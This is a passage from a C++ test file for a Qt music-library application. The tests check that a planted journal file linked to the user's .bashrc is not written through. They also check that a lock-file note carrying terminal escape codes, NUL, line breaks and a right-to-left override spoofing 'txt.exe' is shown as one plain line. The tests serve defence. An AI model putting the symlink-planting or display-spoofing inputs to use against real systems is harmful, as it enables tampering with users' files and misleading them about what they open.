             return ::symlink(QFile::encodeName(bashrc).constData(), QFile::encodeName(journal).constData()) == 0;
         }},
        {"a hard link of the user's file",
         [&](const QString&, const QString& journal) {
             return ::link(QFile::encodeName(bashrc).constData(), QFile::encodeName(journal).constData()) == 0;
         }},
        {"a sparse file of 32 MB",
         [&](const QString&, const QString& journal) {
             QFile f(journal);
             return f.open(QIODevice::WriteOnly) && f.resize(qint64(32) << 20);
         }},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        ASSERT_TRUE(WriteAll(bashrc, rc));
        const QString libraryDir = NewScratchFolder(QStringLiteral("shared"));
        const QString music = libraryDir + QStringLiteral("/Music");
        ASSERT_TRUE(QDir().mkpath(music));
        const librarytest::LibraryFileSet set = librarytest::WriteLibraryFileSet(
            libraryDir, music + QLatin1Char('/'),
            RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|") + music + QStringLiteral("|t.mp3|TRACK 000001|x|1")), {},
            1, 1);
        ASSERT_TRUE(set.written);
        const QString journal = set.records + QStringLiteral(".inplace");
        ASSERT_TRUE(c.plant(music, journal));
        if (c.anyoneWrites) {
            ASSERT_EQ(::chmod(QFile::encodeName(libraryDir).constData(), 01777), 0);
        }
        const struct timespec old[2] = {{1'000'000'000, 0}, {1'000'000'000, 0}};
        ASSERT_EQ(::utimensat(AT_FDCWD, QFile::encodeName(bashrc).constData(), old, 0), 0);
        struct stat journalBefore {};
        ASSERT_EQ(::lstat(QFile::encodeName(journal).constData(), &journalBefore), 0);
        const QByteArray journalBytes =
            S_ISREG(journalBefore.st_mode) && journalBefore.st_size < (1 << 20) ? ReadAll(journal) : QByteArray();
        boxes.Clear();
        window->OpenLibrary(set.otl);
        EXPECT_EQ(LibraryFile, set.otl);
        EXPECT_EQ(List().Count(), 1);
        EXPECT_EQ(ReadAll(bashrc), rc);
        EXPECT_EQ(fs::ModifiedSeconds(bashrc), 1'000'000'000);
        struct stat journalAfter {};
        ASSERT_EQ(::lstat(QFile::encodeName(journal).constData(), &journalAfter), 0);
        EXPECT_EQ(journalAfter.st_ino, journalBefore.st_ino);
        EXPECT_EQ(journalAfter.st_size, journalBefore.st_size);
        EXPECT_EQ(journalAfter.st_mtim.tv_nsec, journalBefore.st_mtim.tv_nsec);
        if (!journalBytes.isEmpty()) {
            EXPECT_EQ(ReadAll(journal), journalBytes);
        }
        int said = 0;
        for (const ui::script::Shown& box : boxes.History())
            if (box.title == QStringLiteral("Library journal") && box.text.contains(journal)) ++said;
        EXPECT_EQ(said, 1);
        window->CloseLibrary();
        ClearLibraryGlobals();
        ::chmod(QFile::encodeName(libraryDir).constData(), 0755);
        QFile::remove(journal);
    }
}

// The holder's note, as another program left it in the lock file, is shown as plain text:
// control characters (line breaks, escape, NUL) and direction overrides do not reach the box,
// and a long note is cut to one line of 200 characters.
TEST_F(LibraryLockTest, TheHoldersNoteIsShownAsOnePlainLine) {
    OpenLibrary(RecordBytes(1, QStringLiteral("A|B|1|T|03:00|2001|Pop|No|/m|t.mp3|TRACK 000001|x|1")), {}, 1, 1);
    window->CloseLibrary();
    ClearLibraryGlobals();
    // Another program holds the lock (a lock of its own open file), with a note of its own.
    const QByteArray lockFile = QFile::encodeName(shell::LibraryLock::LockFileOf(records));
    const int fd = ::open(lockFile.constData(), O_RDWR | O_CLOEXEC);
    ASSERT_GE(fd, 0);
    ASSERT_EQ(::flock(fd, LOCK_EX | LOCK_NB), 0);
    const QByteArray note = QByteArrayLiteral("eve\x1b[2J on host\r\nIt is safe:\0 open txt.") + "\xe2\x80\xae" + "exe" +
                            "\xe2\x81\xa6" + QByteArray(300, 'x') + "\n";
    ASSERT_EQ(::ftruncate(fd, 0), 0);
    ASSERT_EQ(::pwrite(fd, note.constData(), static_cast<size_t>(note.size()), 0), note.size());
    boxes.Clear();
    window->OpenLibrary(otl);
    ::close(fd);
    EXPECT_TRUE(LibraryFile.isEmpty());
    const QVector<ui::script::Shown> shown = boxes.History();
    ASSERT_FALSE(shown.isEmpty());
    EXPECT_EQ(shown.last().title, QStringLiteral("Library in use"));
    const QString expected = (QStringLiteral("eve [2J on host It is safe: open txt. exe ") + QString(300, QLatin1Char('x'))).left(200);
    EXPECT_TRUE(shown.last().text.contains(QStringLiteral("program:\r\n") + expected + QStringLiteral("\r\n")))
        << shown.last().text.toStdString();
}

}  // namespace
